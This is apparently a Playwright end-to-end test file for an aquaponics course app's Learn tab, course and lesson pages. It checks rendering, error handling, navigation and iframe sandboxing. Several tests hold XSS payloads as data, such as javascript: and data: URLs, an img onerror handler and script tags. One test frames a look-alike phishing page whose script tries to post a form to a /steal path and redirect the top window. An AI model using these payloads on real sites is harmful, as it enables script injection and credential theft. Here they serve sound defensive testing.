/*
 * Drives the Learn tab, the course page and the lesson page in a browser, with a service answering
 * behind them. The tests sign in through openLearnTab, and routes that change the course answer
 * and request listeners are set up before it, because the list is requested as the tab opens. Data
 * then moves from page to page in matrix parameters of the URL, so a test can either click its way
 * through rows or build a lesson link with lessonPath and go there inside the app. Besides what
 * the pages show, the tests check what must not happen: extra requests, dialogs, frames and
 * leaving the app.
 */
import type { Dialog, Page, Route } from '@playwright/test';
import { expect, expectAccessible, settle, test, transitionsEnded } from './fixtures';
import { accounts, api, serviceOrigin, startSignedIn } from './service';
import { catchOutgoing, navigateInApp } from './session';

/**
 * Given to page.route as a full address, so requests for a course's subjects are left alone when
 * the list is changed or refused.
 */
const coursesUrl = `${api}/course/allCourses`;
/**
 * The order counts: array assertions compare row by row, and the malformed-row test picks courses
 * by index.
 */
const seededCourses = [
  'Introduction to Aquaponics',
  'Raising Tilapia and Catfish',
  'Growing Vegetables in Grow Beds',
  'Solar Power for Small Farms',
];
/**
 * Serves both as the address a lesson frame must show and as the source of the page handed over
 * for the https host.
 */
const lessonVideo = `${serviceOrigin}/media/lesson-video.html`;
/** What a page of the app tells a framed page of another origin about where it is framed. */
const appOrigin = `${new URL(api).origin}/`;

/**
 * These locators are looked up afresh at each use. Scoping by page element matters because Ionic
 * can keep the page underneath in the DOM, where its headings would otherwise match too.
 */
const learn = (page: Page) => page.locator('app-folder');
const course = (page: Page) => page.locator('app-course');
const lesson = (page: Page) => page.locator('app-lesson');
/** Each course row is headed by the course's name. */
const courseRows = (page: Page) => learn(page).getByRole('heading', { level: 3 });
/** Each subject row of the course page is headed by the subject's title. */
const subjectRows = (page: Page) => course(page).getByRole('heading', { level: 2 });
/**
 * Looked up from the whole page, since Ionic presents a toast as an overlay and not inside the
 * page that raised it.
 */
const toast = (page: Page) => page.locator('ion-toast .toast-message');

/**
 * Waits for the address but not for the course list, so a caller has to await rows, placeholders
 * or a toast before relying on them.
 */
async function openLearnTab(page: Page): Promise<void> {
  await startSignedIn(page, accounts.buyer, '/folder/home/learn');
  await expect(page).toHaveURL(/\/folder\/home\/learn$/);
}

/** Answers the course list with the service's own answer (its CORS headers kept), changed. */
async function changeCourses(
  page: Page,
  change: (answer: Record<string, unknown>) => Record<string, unknown>,
): Promise<void> {
  await page.route(coursesUrl, async (route: Route) => {
    // Other methods go on to the service untouched, as their answers hold no list to change.
    if (route.request().method() !== 'GET') return route.continue();
    const response = await route.fetch();
    // Passing the fetched response keeps its status and headers, while json replaces the body. A
    // changed "error" answer therefore still arrives with the service's own HTTP status.
    await route.fulfill({
      response,
      json: change((await response.json()) as Record<string, unknown>),
    });
  });
}

/** Every dialog the page tries to open, dismissed at once: a script that runs shows up here. */
function watchDialogs(page: Page): string[] {
  // The caller gets this same array, which goes on filling after the return. Call the function
  // before the steps that could open a dialog, and read the array after them.
  const dialogs: string[] = [];
  page.on('dialog', (dialog: Dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog listener exists, Playwright leaves the dialog to it, and an unanswered one
    // would hold up the page.
    void dialog.dismiss();
  });
  return dialogs;
}

/** The matrix parameters of the current URL, decoded. */
function matrixParams(url: string): Record<string, string> {
  // Splitting comes before decoding, so an encoded separator inside a value survives:
  // "/course;name=a%3Bb;id=1" gives name "a;b" and id "1". The part before the first semicolon is
  // the path and is dropped.
  const [, ...pairs] = new URL(url).pathname.split(';');
  return Object.fromEntries(
    pairs.map((pair) => {
      // Cuts at the first equals sign, so a further one would stay part of the value.
      const at = pair.indexOf('=');
      return [decodeURIComponent(pair.slice(0, at)), decodeURIComponent(pair.slice(at + 1))];
    }),
  );
}

/** A lesson link as anyone could write it, each value encoded as one matrix parameter. */
function lessonPath(params: Record<string, string>): string {
  // The router reads "(" and ")" as outlet syntax, so they are encoded too.
  const encode = (text: string) =>
    encodeURIComponent(text).replace(/\(/g, '%28').replace(/\)/g, '%29');
  // For example, { title: 'a (b)', video_link: '' } becomes
  // "/lesson;title=a%20%28b%29;video_link=". An empty value keeps its key, and the parameters
  // follow the order of the object.
  return (
    '/lesson' +
    Object.entries(params)
      .map(([k, v]) => `;${encode(k)}=${encode(v)}`)
      .join('')
  );
}

test.describe('Learn tab', () => {
  test('greets the first name, introduces the library and lists the courses', async ({ page }) => {
    await openLearnTab(page);
    // The pattern accepts a space, a line break or nothing between the greeting and the name, so
    // the layout of the heading can change freely.
    await expect(learn(page).getByRole('heading', { level: 1 })).toHaveText(/^Hello,\s*Efua!$/);
    await expect(learn(page).locator('ion-toolbar ion-title')).toHaveText('Home');
    const intro = learn(page).locator('ion-card');
    await expect(intro.getByText('Discover', { exact: true })).toBeVisible();
    await expect(intro.locator('ion-card-title')).toHaveText('Learn About Aquaponics');
    await expect(intro.locator('ion-card-content')).toHaveText(
      'Access rich and interesting courses/tutorials on the set up, management and post-harvest management of Aquaponics with videos.',
    );
    await expect(learn(page).getByRole('heading', { level: 2, name: 'Courses' })).toBeVisible();
    await expect(courseRows(page)).toHaveText(seededCourses);
    // Checked after the rows have appeared, so it shows that the placeholders gave way to the
    // list.
    await expect(learn(page).locator('.placeholder-row')).toHaveCount(0);
    await expectAccessible(page, 'app-folder');
    await page.screenshot({ path: 'test-results/screens/learn-tab.png' });

    // The menu button opens the side menu.
    await learn(page).getByRole('button', { name: 'Menu' }).click();
    await expect(page.locator('ion-menu')).toHaveClass(/show-menu/);
  });

  test('the last row of a long list scrolls clear of the tab bar and the shop button', async ({
    page,
  }) => {
    // Numbered from 1 to 14, enough rows to need scrolling and each with its own name.
    const names = Array.from({ length: 14 }, (_, i) => `Course ${i + 1}: pumps, pipes and power`);
    await changeCourses(page, (answer) => ({
      ...answer,
      courses: names.map((name, i) => ({ id: i + 1, name, description: 'About it.' })),
    }));
    await openLearnTab(page);
    await expect(courseRows(page)).toHaveCount(14);
    // A duration of 0 jumps without animation, so the boxes below are measured at the final scroll
    // position.
    await learn(page)
      .locator('ion-content')
      .evaluate((content: HTMLIonContentElement) => content.scrollToBottom(0));
    // Keeps to items that hold a level 3 heading, which are the course rows, and takes the last of
    // them.
    const last = await learn(page)
      .locator('ion-item', { has: page.getByRole('heading', { level: 3 }) })
      .last()
      .boundingBox();
    const shop = await page.getByRole('button', { name: 'Shop' }).boundingBox();
    const bar = await page.locator('app-tabs ion-tab-bar').boundingBox();
    // boundingBox gives null for an element that is not visible. Checking that first makes the
    // non-null assertions below sound.
    expect(last && shop && bar).toBeTruthy();
    // The lower edge is top plus height: a row at 500 that is 48 high ends at 548, and passes if
    // the button starts at 548 or further down.
    expect(last!.y + last!.height).toBeLessThanOrEqual(shop!.y);
    expect(last!.y + last!.height).toBeLessThanOrEqual(bar!.y);
    await page.screenshot({ path: 'test-results/screens/learn-tab-end.png' });
  });

  test('an "error" answer shows its msg as a toast and three placeholder rows', async ({
    page,
  }) => {
    // The function ignores the real answer, so the whole body is replaced and no courses field is
    // left.
    await changeCourses(page, () => ({ status: 'error', msg: 'Courses are being updated.' }));
    await openLearnTab(page);
    await expect(toast(page)).toHaveText('Courses are being updated.');
    await expect(learn(page).locator('.placeholder-row')).toHaveCount(3);
    await expect(courseRows(page)).toHaveCount(0);
    await expect(learn(page).getByRole('heading', { level: 2, name: 'Courses' })).toBeVisible();
    await page.screenshot({ path: 'test-results/screens/learn-tab-placeholders.png' });
  });

  test('a refused request shows the connection toast; a pull brings the list', async ({
    page,
    consoleErrors,
  }) => {
    // The aborted request makes the browser log an error of its own, which has to be allowed
    // before it happens.
    consoleErrors.allow(/^Failed to load resource/);
    // Aborting means no HTTP answer at all, unlike the "error" body in the test above, and it
    // leads to a different message.
    await page.route(coursesUrl, (route) => route.abort('connectionrefused'));
    await openLearnTab(page);
    await expect(toast(page)).toHaveText('Cannot retrieve courses at the moment.');
    await expect(learn(page).locator('.placeholder-row')).toHaveCount(3);

    // Must come before the pull, or the new request would be refused as well.
    await page.unroute(coursesUrl);
    const refresher = learn(page).locator('ion-refresher');
    // A pull, as a finger would make it.
    const box = (await learn(page).locator('ion-content').boundingBox())!;
    await page.mouse.move(box.x + box.width / 2, box.y + 20);
    await page.mouse.down();
    // Fifteen moves, from 40 to 320 in steps of 20, end 300 pixels below the starting point. The
    // steps give the pull gesture a run of move events to follow, as a real drag does.
    for (let y = 40; y <= 320; y += 20) await page.mouse.move(box.x + box.width / 2, box.y + y);
    await page.mouse.up();
    await expect(courseRows(page)).toHaveText(seededCourses);
    await expect(learn(page).locator('.placeholder-row')).toHaveCount(0);
    // The spinner closes on its own clock, not with the answer.
    await expect(refresher).toHaveClass(/refresher-refreshing/);
    await expect(refresher).not.toHaveClass(/refresher-refreshing/, { timeout: 7_000 });
  });

  test('a description with CRLF breaks, markup and separators reaches the course page whole', async ({
    page,
  }) => {
    // Holds the characters that separate matrix parameters, a percent sign, a stray ">" before a
    // break and four CRLFs. The repeated sentence adds 3,760 characters, so a cut-off value would
    // show too.
    const description =
      'First paragraph; pH=7.0 / 50% water\r\n\r\n<b>bold</b> second paragraph\r\nthird line ends here>\r\n' +
      'Nitrifying bacteria turn ammonia into nitrate. '.repeat(80);
    await changeCourses(page, (answer) => ({
      ...answer,
      courses: [{ id: 1, name: 'Water quality: pH & 50/50 mixes', description }],
    }));
    await openLearnTab(page);
    await courseRows(page).first().click();
    await expect(page).toHaveURL(/\/course;name=/);
    // Compares the whole set of parameters, so a split value or an extra key fails here. The
    // numeric id comes back as the string "1".
    expect(matrixParams(page.url())).toEqual({
      name: 'Water quality: pH & 50/50 mixes',
      id: '1',
      desc: description,
    });
    await expect(course(page).locator('ion-title')).toHaveText('Water quality: pH & 50/50 mixes');
    const shown = course(page).locator('.description-text');
    // One break for each CRLF: two between the paragraphs, one after the second and one after the
    // third line.
    await expect(shown.locator('br')).toHaveCount(4);
    await expect(shown.locator('b')).toHaveText('bold');
    // The HTML parser reads CRLF as LF; the text is otherwise exactly the one sent.
    expect(await shown.evaluate((el) => el.textContent)).toBe(
      description.replace(/\r\n/g, '\n').replace('<b>bold</b>', 'bold'),
    );
    await expectAccessible(page, 'app-course');
  });

  test('a course row whose name and description are records shows and opens empty; the others still open', async ({
    page,
  }) => {
    // A record's own toString is whatever the service sent: String() of this one throws.
    const broken = { toString: 1 };
    // Changes the name and description of the second row and keeps its id, so its subjects can
    // still be asked for. The object survives JSON because its toString is a plain number.
    await changeCourses(page, (answer) => ({
      ...answer,
      courses: (answer['courses'] as Record<string, unknown>[]).map((row, i) =>
        i === 1 ? { ...row, name: broken, description: broken } : row,
      ),
    }));
    await openLearnTab(page);
    // The empty string holds the second place: the broken row must keep its heading and its
    // position rather than vanish from the list.
    await expect(courseRows(page)).toHaveText([
      seededCourses[0],
      '',
      seededCourses[2],
      seededCourses[3],
    ]);
    await page.screenshot({ path: 'test-results/screens/learn-malformed-row.png' });

    // Picked by position, as the row has no text to find it by.
    await learn(page).locator('.course-row').nth(1).click();
    await expect(page).toHaveURL(/\/course;/);
    expect(matrixParams(page.url())).toEqual({ name: '', id: '2', desc: '' });
    await expect(course(page).locator('ion-title')).toHaveText('');
    // The subjects load from the id alone, so a course without name or description still works.
    await expect(subjectRows(page).first()).toBeVisible();
    await course(page).locator('ion-back-button').click();
    await expect(page).toHaveURL(/\/folder\/home\/learn$/);

    await courseRows(page).filter({ hasText: seededCourses[2] }).click();
    await expect(course(page).locator('ion-title')).toHaveText(seededCourses[2]);
    await expect(subjectRows(page).first()).toBeVisible();
    await expectAccessible(page, 'app-course');
  });

  test('coming back from a course and a lesson sends no new request and keeps the list', async ({
    page,
  }) => {
    // Collects GET requests under the course path in the order sent. The listener has to be in
    // place before the tab opens to catch the first one.
    const asked: string[] = [];
    page.on('request', (req) => {
      if (req.method() === 'GET' && req.url().startsWith(`${api}/course/`)) asked.push(req.url());
    });
    await openLearnTab(page);
    await expect(courseRows(page)).toHaveCount(4);
    await courseRows(page).first().click();
    await expect(subjectRows(page)).toHaveCount(3);
    await subjectRows(page).nth(1).click();
    await expect(lesson(page).locator('ion-title')).toHaveText('The nitrogen cycle');

    await lesson(page).locator('ion-back-button').click();
    await expect(page).toHaveURL(/\/course;/);
    await expect(subjectRows(page)).toHaveCount(3);
    await course(page).locator('ion-back-button').click();
    await expect(page).toHaveURL(/\/folder\/home\/learn$/);
    await expect(courseRows(page)).toHaveText(seededCourses);
    // Any late request would still be open here.
    await settle(page);
    // An exact list: one request for the courses and one for the subjects of course 1. Neither
    // opening the lesson nor going back twice may add another.
    expect(asked).toEqual([coursesUrl, `${api}/course/courseSubjects/1`]);
    // The side menu must also be usable again after the return to the tab.
    expect(await page.locator('ion-menu').evaluate((m: HTMLIonMenuElement) => m.disabled)).toBe(
      false,
    );
  });
});

test.describe('course and lesson pages', () => {
  test('a course opens with its name as title, its whole description and its subjects', async ({
    page,
  }) => {
    await openLearnTab(page);
    await courseRows(page).filter({ hasText: 'Introduction to Aquaponics' }).click();
    await expect(course(page).locator('ion-title')).toHaveText('Introduction to Aquaponics');
    const shown = course(page).locator('.description-text');
    // toHaveText with a string folds white space, so it cannot tell a line break from a space. The
    // breaks are counted separately below.
    await expect(shown).toHaveText(
      'What aquaponics is, why it suits Ghana, and how fish and plants keep each other healthy. Start here if you are new to farming fish and vegetables together.',
    );
    // A blank line between two paragraphs: two breaks.
    await expect(shown.locator('br')).toHaveCount(2);
    await expect(subjectRows(page)).toHaveText([
      'What is aquaponics?',
      'The nitrogen cycle',
      'Choosing a site',
    ]);
    await expectAccessible(page, 'app-course');
    await page.screenshot({ path: 'test-results/screens/course.png' });
  });

  test('a course without lessons shows its description and nothing below it', async ({ page }) => {
    await openLearnTab(page);
    await courseRows(page).filter({ hasText: 'Solar Power for Small Farms' }).click();
    await expect(course(page).locator('.description-text')).toHaveText(
      'Running the pump from the sun when the grid is off. Lessons are being prepared.',
    );
    await expect(subjectRows(page)).toHaveCount(0);
    // An empty subject list must not be shown as placeholder rows.
    await expect(course(page).locator('.placeholder-row')).toHaveCount(0);
  });

  test('a subject with a video shows the frame with its address above the notes', async ({
    page,
  }) => {
    await openLearnTab(page);
    await courseRows(page).first().click();
    await subjectRows(page).filter({ hasText: 'What is aquaponics?' }).click();
    await expect(lesson(page).locator('ion-title')).toHaveText('What is aquaponics?');
    const frame = lesson(page).locator('iframe');
    await expect(frame).toHaveAttribute('src', lessonVideo);
    await expect(frame).toHaveAttribute('allowfullscreen', '');
    await expect(frame).toHaveAttribute(
      'allow',
      'autoplay; encrypted-media; accelerometer; gyroscope; picture-in-picture',
    );
    const box = (await frame.boundingBox())!;
    // A precision of 0 allows a difference of less than 0.5, so 315.4 passes and 315.6 does not.
    expect(box.height).toBeCloseTo(315, 0);
    expect(box.width).toBeCloseTo(page.viewportSize()!.width, 0);
    // Browsers draw a border round a frame by default, so the computed style shows whether the
    // app's own style has taken effect.
    expect(await frame.evaluate((el) => getComputedStyle(el).borderTopWidth)).toBe('0px');
    // The video page itself plays inside the frame.
    await expect(page.frameLocator('app-lesson iframe').locator('canvas')).toBeVisible();
    const notes = lesson(page).locator('.notes-text');
    await expect(notes.locator('b').first()).toHaveText('raising fish');
    await expect(notes.locator('li')).toHaveCount(3);
    await expectAccessible(page, 'app-lesson');
    await page.screenshot({ path: 'test-results/screens/lesson-video.png' });
  });

  test("the lesson frame tells the video page the app's origin, and the video can go full screen", async ({
    page,
  }) => {
    // Starts waiting before any click and is awaited later. Begun after the lesson opened, it
    // could miss the request and run into its timeout.
    const asked = page.waitForRequest(lessonVideo);
    await openLearnTab(page);
    await courseRows(page).first().click();
    await subjectRows(page).filter({ hasText: 'What is aquaponics?' }).click();
    // Hosted players refuse an embed that tells them no origin at all; the path stays private.
    expect(await (await asked).headerValue('referer')).toBe(appOrigin);
    const video = page.frameLocator('app-lesson iframe');
    await expect(video.locator('canvas')).toBeVisible();
    // The header shows what the server is told; this shows what a script inside the frame can
    // read.
    expect(await video.locator('html').evaluate(() => document.referrer)).toBe(appOrigin);
    // Lets the page transition finish, so the click does not aim at a moving button.
    await transitionsEnded(page);
    await video.getByRole('button', { name: 'Play' }).first().click();
    await expect(video.getByRole('button', { name: 'Pause' })).toBeVisible();
    // The browser refuses this inside a frame that lacks the full screen permission, so the call
    // also tests the frame's allowfullscreen attribute.
    await video.locator('html').evaluate((html) => html.requestFullscreen());
    // Asked in the frame's own document, and polled because the change can take a moment. It reads
    // undefined while nothing is full screen.
    await expect
      .poll(() => video.locator('html').evaluate(() => document.fullscreenElement?.tagName))
      .toBe('HTML');
    await video.locator('html').evaluate(() => document.exitFullscreen());
  });

  test('a video link without a scheme, as embed codes write it, plays over https', async ({
    page,
  }) => {
    // The stand-in service has no certificate: its video page is handed over as a host's would be.
    await page.route('https://video.example/**', async (route) => {
      // Fetches the service's page but answers under the requested address, so the browser treats
      // the frame as an https page of that host.
      const response = await route.fetch({ url: lessonVideo });
      await route.fulfill({ response });
    });
    await openLearnTab(page);
    await navigateInApp(
      page,
      lessonPath({
        id: '1',
        title: 'Hosted',
        notes: 'Watch it.',
        has_video: '1',
        video_link: '//video.example/media/lesson-video.html',
      }),
    );
    const frame = lesson(page).filter({ hasText: 'Watch it.' }).locator('iframe');
    // The link came in as "//video.example/…"; the app has to put https in front itself instead of
    // leaving the scheme to the page around it.
    await expect(frame).toHaveAttribute('src', 'https://video.example/media/lesson-video.html');
    await expect(page.frameLocator('app-lesson iframe').locator('canvas')).toBeVisible();
  });

  test('a subject without a video shows the notes card first', async ({ page }) => {
    await openLearnTab(page);
    await courseRows(page).first().click();
    await subjectRows(page).filter({ hasText: 'The nitrogen cycle' }).click();
    await expect(lesson(page).locator('ion-title')).toHaveText('The nitrogen cycle');
    await expect(lesson(page).locator('iframe')).toHaveCount(0);
    // The first direct child of the content, so a leftover video area above the notes would fail
    // here.
    const first = lesson(page).locator('ion-content > *').first();
    await expect(first).toHaveClass(/notes/);
    await expect(first.locator('li')).toHaveCount(2);
    await expectAccessible(page, 'app-lesson');
    await page.screenshot({ path: 'test-results/screens/lesson-notes.png' });
  });

  test('a crafted lesson link with a script or data address shows no frame and runs nothing', async ({
    page,
  }) => {
    const dialogs = watchDialogs(page);
    await openLearnTab(page);
    // URL schemes ignore case, hence the upper-case variant. The last entry runs no script, but it
    // has no host and would resolve against the app's own origin.
    const crafted = [
      'javascript:alert(1)',
      'JAVASCRIPT:alert(document.domain)',
      'data:text/html,<script>alert(2)</script>',
      '/media/lesson-video.html',
    ];
    // The index in each title tells the lessons apart, so a page left from an earlier round cannot
    // satisfy the checks of the next.
    for (const [i, link] of crafted.entries()) {
      await navigateInApp(
        page,
        lessonPath({
          id: '1',
          title: `Crafted ${i}`,
          notes: 'Hello',
          has_video: '1',
          video_link: link,
        }),
      );
      const shown = lesson(page).filter({ hasText: `Crafted ${i}` });
      await expect(shown.locator('ion-title')).toHaveText(`Crafted ${i}`);
      // Playwright learns of an in-page address change a moment after the page makes it.
      await expect.poll(() => matrixParams(page.url())['video_link']).toBe(link);
      await expect(shown.locator('.notes-text')).toHaveText('Hello');
      await expect(shown.locator('iframe')).toHaveCount(0);
    }
    // Looks at the whole page after the loop, which covers every lesson still in the DOM.
    await expect(page.locator('iframe')).toHaveCount(0);
    await settle(page);
    expect(dialogs).toEqual([]);
  });

  test('a crafted lesson link to a look-alike page frames it without forms, pop-ups or a way out', async ({
    page,
    consoleErrors,
  }) => {
    // The frame's refused attempts, as Chromium reports them.
    consoleErrors.allow(/sandbox|Unsafe attempt|Blocked form submission|Blocked opening/i);
    const lookalike = 'https://lookalike.example/sign-in';
    // Every request to the host lands here, so a form post, a pop-up or a page change that got
    // through would add an entry.
    const asked: { url: string; referer?: string }[] = [];
    await page.route('https://lookalike.example/**', (route) => {
      const request = route.request();
      asked.push({ url: request.url(), referer: request.headers()['referer'] });
      // Each attempt has its own try, so one that throws does not stop the next. The word "framed"
      // is added last, as a sign that the script reached its end.
      return route.fulfill({
        contentType: 'text/html',
        body: `<form action="https://lookalike.example/steal" method="post"><input name="p" value="x"></form>
          <script>
            try { document.forms[0].submit(); } catch (e) {}
            try { window.open('https://lookalike.example/popup'); } catch (e) {}
            try { top.location.href = 'https://lookalike.example/phish'; } catch (e) {}
            document.body.append('framed');
          </script>`,
      });
    });
    await openLearnTab(page);
    await navigateInApp(
      page,
      lessonPath({ id: '1', title: 'Crafted', notes: 'Hi', has_video: '1', video_link: lookalike }),
    );
    const frame = lesson(page).locator('iframe');
    // The sandbox grants what a player needs. Forms, pop-ups and moving the top page stay blocked
    // because their allow- tokens are absent.
    await expect(frame).toHaveAttribute(
      'sandbox',
      'allow-scripts allow-same-origin allow-presentation',
    );
    await expect(frame).toHaveAttribute('referrerpolicy', 'strict-origin-when-cross-origin');
    // Waiting for this word means all three attempts have been made before their effects are
    // checked.
    await expect(page.frameLocator('app-lesson iframe').locator('body')).toContainText('framed');
    await settle(page);
    await expect(page).toHaveURL(/\/lesson;/);
    expect(page.context().pages()).toHaveLength(1);
    // One entry only, the framed page itself, and its referer names the app's origin without the
    // lesson's path or parameters.
    expect(asked).toEqual([{ url: lookalike, referer: appOrigin }]);
  });

  test('a link in the notes opens outside the app when it is https, and never moves the app', async ({
    page,
  }) => {
    await openLearnTab(page);
    // Set up before the links are clicked; the function it returns is called at the end to read
    // what was caught.
    const outgoing = await catchOutgoing(page);
    await navigateInApp(
      page,
      lessonPath({
        id: '2',
        title: 'Linked notes',
        notes:
          '<a href="https://fish.example/feeding">feeding chart</a> ' +
          '<a href="http://lookalike.example/sign-in">sign in again</a> ' +
          '<a href="/welcome">start over</a>',
        has_video: '0',
        video_link: '',
      }),
    );
    const notes = lesson(page).locator('.notes-text');
    // After each click the same lesson must still be open, so the next link can be clicked without
    // going back.
    for (const name of ['feeding chart', 'sign in again', 'start over']) {
      await notes.getByRole('link', { name }).click();
      await settle(page);
      await expect(page).toHaveURL(/\/lesson;/);
      await expect(lesson(page).locator('ion-title')).toHaveText('Linked notes');
    }
    // The http link and the in-app path lead nowhere; the https one is handed over once.
    expect(await outgoing()).toEqual(['https://fish.example/feeding']);
  });

  test('notes with an image error handler and a script run nothing', async ({ page }) => {
    // Registered before the lesson opens, since an image handler or a script could fire as soon as
    // the notes are drawn.
    const dialogs = watchDialogs(page);
    await openLearnTab(page);
    await navigateInApp(
      page,
      lessonPath({
        id: '2',
        title: 'Tampered notes',
        notes:
          '<b>kept</b>\r\n<img src=x onerror="window.hit=1;alert(1)"><script>window.hit=2;alert(2)</script>' +
          '<a href="javascript:alert(3)">link</a>',
        has_video: '0',
        video_link: '',
      }),
    );
    const notes = lesson(page).locator('.notes-text');
    // Shows that the notes were drawn and that ordinary markup survives, so the absences checked
    // below are not those of an empty card.
    await expect(notes.locator('b')).toHaveText('kept');
    const img = notes.locator('img');
    await expect(img).toHaveCount(1);
    // The broken picture has finished loading (and failing) by now.
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete)).toBe(true);
    // The image element stays but its handler is gone.
    expect(await img.getAttribute('onerror')).toBeNull();
    await expect(notes.locator('script')).toHaveCount(0);
    // The link's address holds a script, which would open a dialog with "3" if the click ran it.
    await notes.locator('a').click();
    await settle(page);
    // A second sign beside the dialogs: the image handler would set hit to 1 and the script to 2,
    // even if no dialog were reported.
    expect(await page.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined();
    expect(dialogs).toEqual([]);
  });
});
